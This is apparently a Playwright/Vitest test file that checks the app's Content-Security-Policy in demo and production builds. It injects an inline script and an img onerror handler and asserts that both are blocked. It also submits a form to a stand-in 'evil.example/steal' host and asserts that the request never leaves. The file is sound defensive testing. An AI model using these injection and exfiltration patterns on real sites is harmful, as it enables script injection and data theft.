/*
 * Checks the Content-Security-Policy by its text and by its effect, once for the demo build and
 * once for a production build made for the test. A listener installed before navigation collects
 * violations in a global array, then script and handler injections are tried and the array is read
 * back. The listener must be added before the page is opened, or violations during start-up would
 * be lost. The production half builds into a temporary folder, serves it from its own server and
 * removes both afterwards.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { mkdtemp, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { build } from 'vite';
import { useTestSettings } from '../scripts/buildPolicy.mjs';
import { serveStatic } from '../scripts/staticServer.mjs';
import { getBrowser, closeBrowser, newSession, openApp } from './browser';
import { phoneContext } from '../scripts/chromium.mjs';

// The app's Content-Security-Policy, in the demo build the other browser tests use and in a
// production build made here with the test settings.

type Watched = { __violations: string[]; __injected?: number };

/** Records every policy violation of the page from its first script on. */
async function watchViolations(page: Page) {
  // An init script runs in each new document before the page's own scripts, so the array starts
  // empty again after every navigation.
  await page.addInitScript(() => {
    const w = window as unknown as Watched;
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      w.__violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
}

/** Tries an injected inline script and an inline handler; what ran and what the policy refused. */
async function inject(page: Page) {
  // The two attempts write different values, 1 from the script element and 2 from the handler, so
  // a failure tells which one ran. The picture's data is empty and cannot be decoded, which fires
  // the error event the handler waits for.
  await page.evaluate(() => {
    const s = document.createElement('script');
    s.textContent = 'window.__injected = 1';
    document.head.append(s);
    const div = document.createElement('div');
    div.innerHTML = '<img src="data:," onerror="window.__injected = 2">';
    document.body.append(div);
  });
  // The picture's error and the violation events arrive asynchronously, so the result is read
  // after a pause.
  await page.waitForTimeout(300);
  return page.evaluate(() => {
    const w = window as unknown as Watched;
    return { injected: w.__injected ?? null, violations: w.__violations };
  });
}

const policyOf = (page: Page) =>
  page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');

afterAll(closeBrowser);

describe('the content policy of the demo build', () => {
  it('lets the app start clean and blocks an injected inline script and handler', async () => {
    const s = await newSession();
    await watchViolations(s.page);
    await openApp(s);
    await s.page.waitForFunction(() => '__lumaroMock' in window);
    await s.page.waitForTimeout(500);
    // The list must be empty before the injection; the exact comparison further down relies on it.
    await expect(s.page.evaluate(() => (window as unknown as Watched).__violations)).resolves.toEqual([]);
    const policy = await policyOf(s.page);
    expect(policy).toContain("script-src 'self'");
    // the stand-in server's service worker, of this build only
    expect(policy).toContain("worker-src 'self'");
    const { injected, violations } = await inject(s.page);
    expect(injected).toBeNull();
    // The script element is appended before the handler's markup is parsed, which gives this
    // order.
    expect(violations).toEqual(['script-src-elem inline', 'script-src-attr inline']);
    await s.context.close();
  });
});

describe('the content policy of the production build', () => {
  let dir = '';
  let server: { url: string; close: () => Promise<void> } | undefined;

  // The hook has a limit of 120 seconds because it runs a complete build.
  beforeAll(async () => {
    dir = await mkdtemp(join(tmpdir(), 'lumaro-csp-'));
    const root = process.cwd();
    // The settings are applied before the build so that it can take them up; the connect-src check
    // below reads the API base from the same environment.
    useTestSettings(root);
    await build({ root, mode: 'production', logLevel: 'warn', build: { outDir: dir, emptyOutDir: true } });
    server = await serveStatic(dir, { getOnly: true });
  }, 120_000);
  afterAll(async () => {
    // The server is undefined if the build failed, and the folder still has to be removed then.
    await server?.close();
    await rm(dir, { recursive: true, force: true });
  });

  it('allows no workers, connects only to the API base, and blocks an injected inline script', async () => {
    const b = await getBrowser();
    // The context is made by hand because newSession would use the shared base URL and not this
    // server's.
    const context = await b.newContext({ ...phoneContext, baseURL: server!.url });
    const page = await context.newPage();
    await watchViolations(page);
    await page.goto('/');
    await page.waitForSelector('.app-root');
    const policy = (await policyOf(page)) ?? '';
    // The policy names origins, so a path in the API base is cut off. The closing semicolon is
    // part of the match and proves that no further source follows data:.
    expect(policy).toContain(
      `connect-src 'self' ${new URL(process.env.VITE_API_BASE_URL!).origin} blob: data:;`,
    );
    expect(policy).toContain("worker-src 'none'");
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'none'");
    expect(policy).toContain("form-action 'none'");
    expect(policy).toContain('frame-src http: https: weixin: alipays: alipay:;');
    // a service worker cannot be started in this build
    const registered = await page.evaluate(() =>
      navigator.serviceWorker.register('/sw.js').then(
        () => 'registered',
        (e: Error) => e.name,
      ),
    );
    // The rejection handler turns an error into its name, so the evaluate call resolves either way
    // and the test decides by the string.
    expect(registered).not.toBe('registered');
    const { injected, violations } = await inject(page);
    expect(injected).toBeNull();
    // The refused worker may have left a violation of its own, so the list is checked for these
    // two entries and not for equality.
    expect(violations).toEqual(expect.arrayContaining(['script-src-elem inline', 'script-src-attr inline']));
    // a form, as server HTML could hold one, goes nowhere
    const submitted = page.waitForEvent('request', { timeout: 1000 }).then(
      (r) => r.url(),
      () => null,
    );
    // The wait for a request began before the form is submitted, so a quick request cannot slip
    // past. If none comes within a second, the wait times out and gives null.
    await page.evaluate(() => {
      const form = document.createElement('form');
      form.action = 'https://evil.example/steal';
      form.method = 'post';
      document.body.append(form);
      form.submit();
    });
    expect(await submitted).toBeNull();
    await expect
      .poll(() => page.evaluate(() => (window as unknown as Watched).__violations))
      .toContain('form-action https://evil.example/steal');
    // The blocked submission must not have navigated the page away either.
    expect(page.url()).toBe(`${server!.url}/`);
    await context.close();
  });
});
